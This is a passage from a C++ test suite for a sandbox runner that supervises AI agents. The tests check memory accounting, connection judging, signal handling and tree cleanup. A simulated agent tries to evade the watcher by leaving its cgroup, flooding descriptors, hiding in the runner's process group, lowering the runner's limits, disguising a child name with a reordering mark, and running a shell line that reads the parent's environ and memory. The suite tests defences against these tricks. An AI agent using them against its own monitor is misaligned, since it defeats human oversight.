  EXPECT_TRUE(has_line(run.out, "  Status:      COMPLETED WITH WARNINGS")) << run.out;  // the children: denied
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// However many processes share them: 360 children of an agent that wrote 16 MB before it
// started them, resident with nearly 6 GB added up, stay under web_scrape's 512 MB, each counted
// at its own share from the look that finds it.
TEST_F(RunProgramTest, PagesSharedByHundredsOfChildrenCountOnce) {
  const fs::path pids_file = home / "agent-pids";
  const std::string child = "  [DENY]  Child process: ";
  const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                             pids_file.string(), "360", "0", "30", "shared:16"},
                            {}, std::nullopt, tell_once(pids_file, child, 360));
  EXPECT_EQ(times_in(run.out, child), 360u) << run.out;
  EXPECT_EQ(run.out.find("Memory limit exceeded"), std::string::npos) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      COMPLETED WITH WARNINGS")) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// Whether a run's hold here counts its memory in a cgroup (root, and a memory controller): the
// watch then reads the kernel's account of it.
bool memory_counted_in_a_cgroup() {
  const std::unique_ptr<proc_control::TreeHold> hold = proc_control::make_cgroup_hold(proc_info::kSystemProcRoot);
  return hold && hold->memory_cgroup_folder() >= 0;
}

// 320 children of an agent that wrote 256 MiB before it started them (the kernel walks every
// page each shares to tell a process's share of them) are watched at every look, however long a
// reading of each one's share would take, and stay under web_scrape's 512 MB with their page
// tables. A run whose watch named a gap is made again: a loaded machine may delay any look.
TEST_F(RunProgramTest, HundredsOfProcessesSharingALargeMappingAreWatchedAtEveryLook) {
  if (!memory_counted_in_a_cgroup()) GTEST_SKIP() << "no cgroup here counts a run's memory";
  const fs::path pids_file = home / "agent-pids";
  const std::string child = "  [DENY]  Child process: ";
  const Outcome run = oxlan_watched_throughout({"darize", "run", "--timeout", "60", "--policy", "web_scrape",
                                                OXLAN_TEST_AGENT, pids_file.string(), "320", "0", "6", "shared:256"});
  EXPECT_FALSE(oxlan::testing::names_a_blind_gap(run.out)) << run.out;
  EXPECT_EQ(times_in(run.out, child), 320u) << run.out;
  EXPECT_EQ(run.out.find("Memory limit exceeded"), std::string::npos) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      COMPLETED WITH WARNINGS")) << run.out;  // the children: denied
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// Memory spread over many processes, none of them over the limit alone, counts whole: the agent
// and nine children taking 20 MB each pass api_interaction's 128 MB together, and are stopped;
// counted in the run's cgroup (as root), or process by process (as a user who may make none).
TEST_F(RunProgramTest, MemorySpreadOverManyProcessesCountsWhole) {
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    SCOPED_TRACE(nobody ? "as nobody" : "as this user");
    const fs::path pids_file = home / (nobody ? "agent-pids-nobody" : "agent-pids");
    const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction", OXLAN_TEST_AGENT,
                               pids_file.string(), "9", "0", "30", "allocate-each:20"});
    EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << run.out;
    EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
    EXPECT_LT(watched_seconds(run.out), 15.0) << run.out;
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// The pages of a file the agent only reads are the file's, which the kernel may drop at any
// time, not the agent's memory: 256 MB read through and then mapped and read again stay out of
// api_interaction's 128 MB. (On a memory file system a file is memory, and counts.)
TEST_F(RunProgramTest, PagesOfAFileTheAgentOnlyReadsAreNotItsMemory) {
  if (!memory_counted_in_a_cgroup()) GTEST_SKIP() << "no cgroup here counts a run's memory";
  const fs::path data = home / "data.bin";
  {
    const int file = ::open(data.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
    ASSERT_GE(file, 0);
    const std::string chunk(std::size_t{1} << 20, 'd');
    for (int i = 0; i < 256; ++i)
      ASSERT_EQ(::write(file, chunk.data(), chunk.size()), static_cast<ssize_t>(chunk.size()));
    // Out of the cache, so that the agent's reading brings every page in again.
    ASSERT_EQ(::fsync(file), 0);
    ASSERT_EQ(::posix_fadvise(file, 0, 0, POSIX_FADV_DONTNEED), 0);
    ::close(file);
  }
  if (oxlan::testing::on_memory_file_system(data)) GTEST_SKIP() << "the test's folder is memory";
  const fs::path pids_file = home / "agent-pids";
  const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "4", "map-file:" + data.string()});
  EXPECT_EQ(run.out.find("Memory limit exceeded"), std::string::npos) << run.out;
  EXPECT_FALSE(has_line(run.out, "  Status:      KILLED")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Exit code:   0")) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A process of the agent that moved itself out of the cgroup that counts the run's memory (as root
// may) counts all the same: the 300 MB it takes then pass api_interaction's 128 MB.
TEST_F(RunProgramTest, MemoryOfAProcessThatLeftTheRunsMemoryCgroupCountsAllTheSame) {
  if (!memory_counted_in_a_cgroup()) GTEST_SKIP() << "no cgroup here counts a run's memory";
  const fs::path pids_file = home / "agent-pids";
  const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "30", "leave-memory:300"});
  if (has_line(run.out, "  Exit code:   5"))
    GTEST_SKIP() << "the run's memory is counted where the agent may not leave";
  EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// What the agent queues in a socket pair it never reads (its buffer raised, as root may) is
// memory the kernel holds for it: 256 MB pass api_interaction's 128 MB.
TEST_F(RunProgramTest, SocketBuffersTheAgentFillsCountAgainstTheLimit) {
  if (::geteuid() != 0) GTEST_SKIP() << "only root may raise a socket's buffer past the system's most";
  if (!memory_counted_in_a_cgroup()) GTEST_SKIP() << "no cgroup here counts a run's memory";
  const fs::path pids_file = home / "agent-pids";
  const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "api_interaction", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "30", "queue:256"});
  EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A socket the agent disconnects and connects to another peer is judged again: in a supervised
// run the first connection is allowed once, the second refused, which stops the agent. The
// agent connects again as soon as the run has allowed the first peer, well within the time
// after which the whole socket table is read again anyway, and then waits to be judged.
TEST_F(RunProgramTest, ASocketConnectedAgainElsewhereIsJudgedAgain) {
  LoopbackListener allowed;
  LoopbackListener refused;
  const std::string other = std::to_string(refused.port());
  const fs::path pids_file = home / "agent-pids";
  const std::string first_verdict = "[ALLOW] Network connection: ";
  bool told = false;
  const auto tell_the_agent = [&](const std::string& output) {
    if (told || output.find(first_verdict) == std::string::npos) return;
    told = true;
    // The agent wrote its pid before it connected.
    const std::vector<std::string> pids = common::text::split(slurp(pids_file), "\n");
    ASSERT_GE(pids.size(), 2u);
    ::kill(std::stoi(pids.front()), SIGUSR1);
  };
  const Outcome run =
      oxlan({"darize", "run", "--mode", "supervised", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
             pids_file.string(), "0", std::to_string(allowed.port()), "100", "reconnect:" + other},
            {}, std::string("2\n2\n1\n"), tell_the_agent);  // the command, the first peer, the second
  EXPECT_TRUE(told) << run.out;
  EXPECT_TRUE(has_line_like(run.out, first_verdict, ":" + std::to_string(allowed.port()))) << run.out;
  EXPECT_TRUE(has_line_like(run.out, "[FREEZE] Network connection: ", ":" + other)) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED"));
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// Processes that open more descriptors between two looks than one look reads cannot be watched:
// the run stops them at that look, naming what it could not read, well within its time-out.
TEST_F(RunProgramTest, ATreeThatOpensMoreDescriptorsThanALookReadsIsStopped) {
  constexpr int kChildren = 60;
  rlimit limit{};
  if (::getrlimit(RLIMIT_NOFILE, &limit) != 0 || limit.rlim_max < 10000) GTEST_SKIP() << "descriptor limit too low";
  const rlim_t descriptors = std::min<rlim_t>(20000, limit.rlim_max - 64);
  const fs::path pids_file = home / "agent-pids";
  // Sixty holders of ten to twenty thousand descriptors each, forked one after another: some
  // ten of them at least appear between two looks, even on two cores shared with eight busy
  // processes (where forking them all took over five seconds).
  const Outcome run =
      oxlan({"darize", "run", "--timeout", "20", "--policy", "web_scrape", OXLAN_TEST_AGENT, pids_file.string(),
             std::to_string(kChildren), "0", "60", "descriptors:" + std::to_string(descriptors)});
  const std::vector<std::string> lines = common::text::split(run.out, "\n");
  EXPECT_TRUE(std::any_of(lines.begin(), lines.end(), [](const std::string& line) {
    return line.starts_with("  [KILL]  Watch failed: cannot read the new descriptors of process ") &&
           line.ends_with(": the agent's processes opened more than 65536 since the last look");
  })) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  EXPECT_FALSE(has_line(run.out, "  [KILL]  Timeout exceeded: 20s")) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A swarm of children holding thousands of descriptors each, more than a look reads again of the
// tree: once they are read, a forbidden connection the last child opens above all it holds is
// judged within two looks. The run's own output shows it:
// each child's last descriptor (its /proc status file) is judged as its first reading ends,
// the agent's busy thread draws a CPU warning at the end of every look, and the process the
// connecting child starts just before it connects is judged at the first look after. The child
// connects once the run has shown every first reading ended, however long a loaded machine
// takes for it.
TEST_F(RunProgramTest, ASwarmsNewConnectionIsJudgedWithinTwoLooksOnceItsDescriptorsAreRead) {
  // Some three looks' worth of what the tree holds, but fewer than a look reads of what it opened
  // (the swarm may appear within one look); a look that read the tree in turn would come to the
  // connection only once in those three. The policy's own limit of 90 seconds bounds the run,
  // which takes under a minute on two cores shared with eight busy processes.
  constexpr int kChildren = 10;
  constexpr int kDescriptors = 5000;
  rlimit limit{};
  if (::getrlimit(RLIMIT_NOFILE, &limit) != 0 || limit.rlim_max < kDescriptors + 64) {
    GTEST_SKIP() << "descriptor limit too low";
  }
  LoopbackListener listener;
  const fs::path pids_file = home / "agent-pids";
  const auto read_whole = [](const std::string& line) {
    return line.starts_with("  [DENY]  File access: /proc/") && line.ends_with("/status");
  };
  bool told = false;
  const auto tell_the_last_child = [&](const std::string& output) {
    if (told) return;
    const std::vector<std::string> shown = common::text::split(output, "\n");
    if (std::count_if(shown.begin(), shown.end(), read_whole) < kChildren) return;
    told = true;
    const std::vector<std::string> pids = common::text::split(slurp(pids_file), "\n");
    ASSERT_GT(pids.size(), static_cast<std::size_t>(kChildren));
    ::kill(std::stoi(pids[kChildren]), SIGUSR1);
  };
  // The policy's own limit of 90 seconds bounds the run.
  const Outcome run = oxlan(
      {"darize", "run", "--timeout", "120", "--policy", "api_interaction", OXLAN_TEST_AGENT, pids_file.string(),
       std::to_string(kChildren), std::to_string(listener.port()), "100", "swarm:" + std::to_string(kDescriptors)},
      {}, std::nullopt, tell_the_last_child);
  EXPECT_TRUE(told) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Reason:      QUARANTINE: Quarantine on unknown endpoint contact")) << run.out;
  const std::vector<std::string> lines = common::text::split(run.out, "\n");
  const auto first = [&](const std::string& part) {
    return std::find_if(lines.begin(), lines.end(),
                        [&](const std::string& line) { return line.find(part) != std::string::npos; });
  };
  const auto judged = first("] Network connection: 127.0.0.1:" + std::to_string(listener.port()));
  ASSERT_NE(judged, lines.end()) << run.out;
  std::size_t statuses = 0;
  auto last_read = lines.begin();  // where the last child's first reading ended
  for (auto line = lines.begin(); line != lines.end(); ++line) {
    if (read_whole(*line)) {
      ++statuses;
      last_read = line;
    }
  }
  EXPECT_EQ(statuses, static_cast<std::size_t>(kChildren)) << run.out;
  // The mark is judged at the first look after the child started it. A look that sees the
  // connection stops the run before it judges any process (and reads the process table before
  // the descriptors, so it may see the connection before the mark): then the mark is never
  // judged.
  const auto mark = first("  [DENY]  Child process: swarm-mark");
  const auto from = mark == lines.end() || mark > judged ? judged : mark;
  ASSERT_LT(last_read, from) << "the first reading had not ended when the child connected:\n" << run.out;
  const auto looks_between =
      std::count_if(from, judged, [](const std::string& line) { return line.starts_with("  [WARN]  CPU usage: "); });
  EXPECT_LE(looks_between, 1) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// More processes than one batch of a stop takes (a fork bomb's worth): KILLED means all of them.
TEST_F(RunProgramTest, AStopTakesATreeLargerThanOneBatchWhole) {
  // The stop comes from a forbidden connection made once every child is started (a time-out
  // could come first on a loaded machine, while the agent still forks).
  LoopbackListener listener;
  const fs::path pids_file = home / "agent-pids";
  const std::size_t children = proc_info::kMaxTreeProcesses + 100;
  const Outcome run =
      oxlan({"darize", "run", "--timeout", "300", "--policy", "web_scrape", OXLAN_TEST_AGENT, pids_file.string(),
             std::to_string(children), std::to_string(listener.port()), "300", "connect-when-ready"});
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED"));
  EXPECT_TRUE(has_line(run.out, "  Reason:      KILL: Kill on connection to non-whitelisted domain"));
  const std::vector<std::string> lines = common::text::split(slurp(pids_file), "\n");
  ASSERT_EQ(lines.size(), children + 3);  // the pids, "ready", and the empty rest
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A process of the agent that leaves its tree and moves into the runner's own process group
// (where nothing is taken for a leftover) still ends with the run.
TEST_F(RunProgramTest, NothingOfTheAgentHidesInTheRunnersProcessGroup) {
  const fs::path pids_file = home / "agent-pids";
  oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT, pids_file.string(), "0", "0",
         "1", "join"});
  const std::vector<std::string> lines = common::text::split(slurp(pids_file), "\n");
  ASSERT_EQ(lines.size(), 4u) << slurp(pids_file);  // the agent, the daemon, "ready", the empty rest
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// What the agent prints and what it names its children reach the console with their
// reordering marks and line separators escaped: a child named U+202E "gpj.exe" must not show
// as "exe.jpg", and U+2028 must not split a line of output. The agent runs on until the run has
// met the child.
TEST_F(RunProgramTest, MarksThatReorderOrSplitLinesAreShownEscaped) {
  const fs::path pids_file = home / "agent-pids";
  const std::string child = "  [DENY]  Child process: \\u202egpj.exe";
  const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "30", "disguise"},
                            {}, std::nullopt, tell_once(pids_file, child + "\n"));
  EXPECT_TRUE(has_line(run.out, child)) << run.out;
  EXPECT_TRUE(has_line(run.out, "  file \\u202egpj.exe first\\u2028second")) << run.out;
  for (const char* raw : {"\u202e", "\u2028"}) EXPECT_EQ(run.out.find(raw), std::string::npos) << run.out;
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

TEST_F(RunProgramTest, SupervisedApprovalsComeFromStandardInput) {
  const Outcome run = oxlan_watched_throughout(
      {"darize", "run", "--mode", "supervised", "--policy", "web_scrape", "sh", "-c", "echo hello"}, "2\n");
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_NE(run.out.find("Action requires approval"), std::string::npos);
  // A piped answer is not echoed: the verdict follows the question on its line.
  EXPECT_NE(run.out.find("Your choice [1/2/3]:   [ALLOW] Process execution: sh\n"), std::string::npos);
  EXPECT_TRUE(has_line(run.out, "  hello"));
  EXPECT_TRUE(has_line(run.out, "  Status:      COMPLETED SAFELY"));
  // NO_COLOR: the question is as plain as every other line.
  EXPECT_EQ(run.out.find('\x1b'), std::string::npos) << run.out;
}

// An autonomous agent reads what oxlan was given; a supervised one reads nothing, so the
// answers meant for the questions never reach it.
TEST_F(RunProgramTest, StandardInputReachesOnlyAnAutonomousAgent) {
  const Outcome piped = oxlan({"darize", "run", "--policy", "file_analysis", "cat"}, {}, std::string("piped-line\n"));
  EXPECT_EQ(piped.exit_code, 0);
  EXPECT_TRUE(has_line(piped.out, "  Mode:        AUTONOMOUS")) << piped.out;
  EXPECT_TRUE(has_line(piped.out, "  piped-line")) << piped.out;

  const Outcome supervised = oxlan({"darize", "run", "--mode", "supervised", "--policy", "web_scrape", "sh", "-c",
                                    "read line; echo \"got:$line\"; [ /dev/stdin -ef /dev/null ] && echo stdin:null"},
                                   {}, std::string("2\nsecret-line\n"));
  EXPECT_EQ(supervised.exit_code, 0);
  EXPECT_TRUE(has_line(supervised.out, "  got:")) << supervised.out;
  EXPECT_TRUE(has_line(supervised.out, "  stdin:null")) << supervised.out;
  EXPECT_EQ(supervised.out.find("secret-line"), std::string::npos) << supervised.out;
}

// Options of `darize` before "run" are darize's; every word after it is the agent's, its own
// options included, and the policy and mode given before "run" are the run's.
TEST_F(RunProgramTest, OptionsBeforeRunAndTheAgentsOwnOptionsAfterIt) {
  const Outcome run = oxlan({"darize", "--policy", "web_scrape", "--timeout", "30", "run", "sh", "-c", "echo 3"});
  EXPECT_EQ(run.exit_code, 0);
  EXPECT_TRUE(has_line(run.out, "  Command:     sh -c echo 3")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Task type:   Web Scraping")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Timeout:     30s")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  3")) << run.out;

  const Outcome supervised =
      oxlan({"darize", "--mode", "supervised", "--policy", "web_scrape", "run", "sh", "-c", "echo hello"}, {},
            std::string("2\n"));
  EXPECT_EQ(supervised.exit_code, 0);
  EXPECT_TRUE(has_line(supervised.out, "  Mode:        SUPERVISED")) << supervised.out;
}

// Ctrl+C, a kill and a closed terminal stop the agent's whole tree (also what left it) and end
// the run with its summary, as the time-out does, and with the signal's status; so does every
// other signal that would end the program, those the system also raises for a fault or a limit
// included, when another process sends it.
TEST_F(RunProgramTest, ASignalToTheRunnerStopsTheAgentsWholeTreeAndEndsWithTheSummary) {
  for (const int signal : {SIGINT, SIGTERM, SIGHUP, SIGXCPU, SIGXFSZ, SIGPIPE, SIGSEGV, SIGABRT, SIGBUS, SIGSYS,
                           SIGTRAP, SIGILL, SIGFPE}) {
    const std::string name = std::string("SIG") + ::sigabbrev_np(signal);
    SCOPED_TRACE(name);
    if (oxlan::testing::signal_ignored_here(signal)) continue;  // inherited as ignored: not the program's to take
    const fs::path pids_file = home / ("agent-pids-" + name);
    SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                                 pids_file.string(), "2", "0", "55"}),
                     oxlan_options({}));
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(run.wait_for_text("[....] Monitoring process")) << run.finish().out;
    ASSERT_TRUE(oxlan::testing::eventually([&] { return slurp(pids_file).find("ready") != std::string::npos; }));
    ASSERT_EQ(::kill(run.pid(), signal), 0);
    const auto ended = run.finish();
    EXPECT_EQ(ended.exit_code, 128 + signal) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  [KILL]  Interrupted by " + name)) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  Reason:      Interrupted by " + name)) << ended.out;
    EXPECT_LT(watched_seconds(ended.out), 30.0) << ended.out;
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// An agent that signals its watcher to end it (with any signal that would, but SIGKILL) ends its
// own run instead: everything it started is stopped with it.
TEST_F(RunProgramTest, AnAgentThatSignalsItsWatcherEndsItsOwnRun) {
  int case_number = 0;
  for (const std::string signal : {"USR1", "RTMIN+1", "QUIT", "XCPU", "PIPE", "SEGV"}) {
    SCOPED_TRACE(signal);
    const std::string mark = "55." + std::to_string(::getpid() % 1000) + std::to_string(++case_number);
    const Outcome run = oxlan({"darize", "run", "--timeout", "60", "--policy", "web_scrape", "sh", "-c",
                               "sleep " + mark + " & sleep 0.5; kill -s " + signal + " $PPID; wait"});
    EXPECT_TRUE(has_line(run.out, "  Reason:      Interrupted by SIG" + signal)) << run.out;
    EXPECT_TRUE(run.exit_code > 128 && run.exit_code < 128 + 65) << run.exit_code;
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

// Even a SIGKILL of the runner, which it cannot take, takes the agent's first process with it.
TEST_F(RunProgramTest, AKilledRunnerTakesTheAgentWithIt) {
  const fs::path pids_file = home / "agent-pids";
  SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                               pids_file.string(), "0", "0", "55"}),
                   oxlan_options({}));
  ASSERT_TRUE(run.started());
  ASSERT_TRUE(oxlan::testing::eventually([&] { return slurp(pids_file).find("ready") != std::string::npos; }));
  ASSERT_EQ(::kill(run.pid(), SIGKILL), 0);
  EXPECT_EQ(run.finish().exit_code, -SIGKILL);
  EXPECT_TRUE(
      oxlan::testing::eventually([&] { return oxlan::testing::live_processes_naming(pids_file.string()).empty(); }));
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// A write of the runner's to a reader that has gone (its output piped into a program that
// ended) raises SIGPIPE in the runner itself, which is no stop asked from outside: the write
// fails, and the run goes on watching the agent to its end, then ends with status 1, as a run
// whose summary was lost.
TEST_F(RunProgramTest, AnOutputReaderThatHasGoneDoesNotEndTheRun) {
  const fs::path pids_file = home / "agent-pids";
  std::vector<std::string> argv{"/bin/bash", "-c", "\"$@\" 2>&1 | true; echo \"status=${PIPESTATUS[0]}\"", "bash"};
  const std::vector<std::string> run = oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape",
                                                   OXLAN_TEST_AGENT, pids_file.string(), "1", "0", "1"});
  argv.insert(argv.end(), run.begin(), run.end());
  const common::ProcessResult ended = proc_control::run_process(argv, oxlan_options({}), proc_info::kSystemProcRoot);
  EXPECT_EQ(common::text::strip(ended.out), "status=1") << ended.out << ended.err;
  EXPECT_NE(slurp(pids_file).find("ready"), std::string::npos);
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// An agent may lower its runner's file-size limit while the runner's output goes to a file: the
// rest of the report is lost, and the run, on either road, says so on standard error and ends
// with status 1 instead of 0.
TEST_F(RunProgramTest, ARunWhoseReportCannotBeWrittenEndsWithAFailure) {
  fs::create_directories(home / ".oxlan");
  std::ofstream(home / ".oxlan/config.json") << R"({"mode": "balanced", "first_run_complete": true})";
  const fs::path pids_file = home / "agent-pids";
  const std::vector<std::string> agent{OXLAN_TEST_AGENT, pids_file.string(), "0", "0", "1", "limit-runner"};
  std::vector<std::string> monitored{"darize", "run", "--timeout", "60", "--policy", "web_scrape"};
  monitored.insert(monitored.end(), agent.begin(), agent.end());
  std::vector<std::string> engine{"darize", "--timeout", "60", "--run"};
  engine.insert(engine.end(), agent.begin(), agent.end());
  for (const std::vector<std::string>& args : {monitored, engine}) {
    SCOPED_TRACE(args[1]);
    const fs::path report = home / "report";
    std::vector<std::string> argv{"/bin/sh", "-c", "out=$1; shift; exec \"$@\" >\"$out\"", "sh", report.string()};
    const std::vector<std::string> run = oxlan_argv(args);
    argv.insert(argv.end(), run.begin(), run.end());
    const common::ProcessResult ended = proc_control::run_process(argv, oxlan_options({}), proc_info::kSystemProcRoot);
    EXPECT_EQ(ended.exit_code, 1) << slurp(report) << ended.err;
    EXPECT_TRUE(has_line(ended.err,
                         "oxlan: error: the run's output could not be written in full: its verdicts or summary are "
                         "missing"))
        << ended.err;
    for (const std::string summary : {"EXECUTION SUMMARY", "Task completed"}) {
      EXPECT_EQ(slurp(report).find(summary), std::string::npos) << slurp(report);
    }
    EXPECT_NE(slurp(pids_file).find("ready"), std::string::npos);
    EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
  }
}

// Any process of the same user may lower the runner's limits. Left no descriptor, the watch
// cannot read the agent's processes: the run stops the agent's whole tree (also what left it)
// and ends KILLED, naming the blind watch, instead of calling itself complete.
TEST_F(RunProgramTest, ARunnerLeftNoDescriptorStopsTheAgentAsABlindWatch) {
  // In the sanitized build, the check of a virtual call's dynamic type opens a pipe whenever it
  // meets a type for the first time; left no descriptor, it reports the call instead, and the
  // leak check at the end cannot list the threads. Neither may end the program here.
  std::vector<std::pair<std::string, std::string>> sanitizers;
#ifdef __SANITIZE_ADDRESS__
  sanitizers = {{"ASAN_OPTIONS", "detect_leaks=0"},
                {"UBSAN_OPTIONS", "halt_on_error=0:print_stacktrace=0:symbolize=0"}};
#endif
  const fs::path pids_file = home / "agent-pids";
  SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                               pids_file.string(), "2", "0", "55", "daemon"}),
                   oxlan_options(sanitizers));
  ASSERT_TRUE(run.started());
  ASSERT_TRUE(run.wait_for_text("[....] Monitoring process")) << run.finish().out;
  ASSERT_TRUE(oxlan::testing::eventually([&] { return slurp(pids_file).find("ready") != std::string::npos; }));
  const rlimit none{0, 0};
  ASSERT_EQ(::prlimit(run.pid(), RLIMIT_NOFILE, &none, nullptr), 0);
  const auto ended = run.finish();
  // What could not be read: /proc itself, or (when the limit came during a look) a file in it.
  EXPECT_TRUE(has_line_like(ended.out, "  [KILL]  Watch failed: cannot ", ": Too many open files")) << ended.out;
  EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
  EXPECT_TRUE(has_line_like(ended.out, "  Reason:      Watch failed: ", ": Too many open files")) << ended.out;
  EXPECT_LT(watched_seconds(ended.out), 30.0) << ended.out;
  const std::vector<std::string> lines = common::text::split(slurp(pids_file), "\n");
  ASSERT_EQ(lines.size(), 6u) << slurp(pids_file);  // the agent, two children, the daemon, "ready", the rest
  EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
}

// On the container road the container itself is killed (and so removed, as it was started with
// --rm) as at the time-out, and its `docker run` client ends with the run; also for the signals
// the system raises for a fault or a limit of its own, when another process sends them.
TEST_F(RunProgramTest, ASignalToTheRunnerKillsTheAgentsContainer) {
  for (const int signal : {SIGTERM, SIGXCPU, SIGPIPE, SIGSEGV}) {
    const std::string name = std::string("SIG") + ::sigabbrev_np(signal);
    SCOPED_TRACE(name);
    fs::remove(calls());
    const std::string mark = "54." + std::to_string(1000 + ::getpid() % 50000) + std::to_string(signal);
    SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", "true"}),
                     oxlan_options({{"FAKE_DOCKER_EXIT_info", "0"},
                                    {"FAKE_DOCKER_STDOUT_images", "3f2a1b"},
                                    {"FAKE_DOCKER_SLEEP_run", mark},
                                    {"FAKE_DOCKER_STDOUT_inspect", "424242"}}));
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(run.wait_for_text("[....] Monitoring process")) << run.finish().out;
    ASSERT_EQ(::kill(run.pid(), signal), 0);
    const auto ended = run.finish();
    EXPECT_EQ(ended.exit_code, 128 + signal) << ended.out;
    EXPECT_TRUE(has_line(ended.out, "  Reason:      Interrupted by " + name)) << ended.out;
    const std::vector<std::string> runs = recorded_calls("run");
    ASSERT_EQ(runs.size(), 1u) << slurp(calls());
    const std::string container = common::text::split(runs.front())[3];
    EXPECT_EQ(recorded_calls("kill"), (std::vector<std::string>{"kill " + container})) << slurp(calls());
    EXPECT_EQ(kill_survivors(mark), 0u);
  }
}

// A signal while the container image is still being built ends the build, and the run, before
// the agent starts.
TEST_F(RunProgramTest, ASignalDuringTheImageBuildEndsTheRunBeforeTheAgentStarts) {
  const std::string mark = "51." + std::to_string(1000 + ::getpid() % 50000);
  SignalledRun run(oxlan_argv({"darize", "run", "--timeout", "60", "--policy", "web_scrape", "true"}),
                   oxlan_options({{"FAKE_DOCKER_EXIT_info", "0"}, {"FAKE_DOCKER_SLEEP_build", mark}}));
  ASSERT_TRUE(run.started());
  ASSERT_TRUE(run.wait_for_text("Building oxlan-cell image")) << run.finish().out;
  ASSERT_TRUE(oxlan::testing::eventually([&] { return !recorded_calls("build").empty(); }));
  ASSERT_EQ(::kill(run.pid(), SIGTERM), 0);
  const auto ended = run.finish();
  EXPECT_EQ(ended.exit_code, 128 + SIGTERM) << ended.out;
  EXPECT_TRUE(has_line(ended.out, "  [KILL]  Interrupted by SIGTERM: the agent was not started")) << ended.out;
  EXPECT_TRUE(has_line(ended.out, "  [DOCKER] Image build stopped: the run was interrupted")) << ended.out;
  EXPECT_EQ(ended.out.find("timed out"), std::string::npos) << ended.out;
  EXPECT_TRUE(recorded_calls("run").empty()) << slurp(calls());
  EXPECT_EQ(kill_survivors(mark), 0u);
}

// The agent, of the same user, cannot read the runner's memory or attach to it: the runner is
// not dumpable. Run as an unprivileged user, whom nothing else keeps out.
TEST_F(RunProgramTest, TheAgentCannotReadTheRunnersMemory) {
  // Root reads anyone's memory: the runner runs as an unprivileged user, whom nothing else keeps out.
  if (::geteuid() == 0 && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
  const Outcome run = oxlan({"darize", "run", "--timeout", "30", "--policy", "web_scrape", "sh", "-c",
                             "head -c 1 /proc/$PPID/environ >/dev/null 2>&1 && echo READ || "
                             "echo REFUSED; (exec 3</proc/$PPID/mem) 2>/dev/null || echo NO-MEM"});
  EXPECT_EQ(run.exit_code, 0) << run.out;
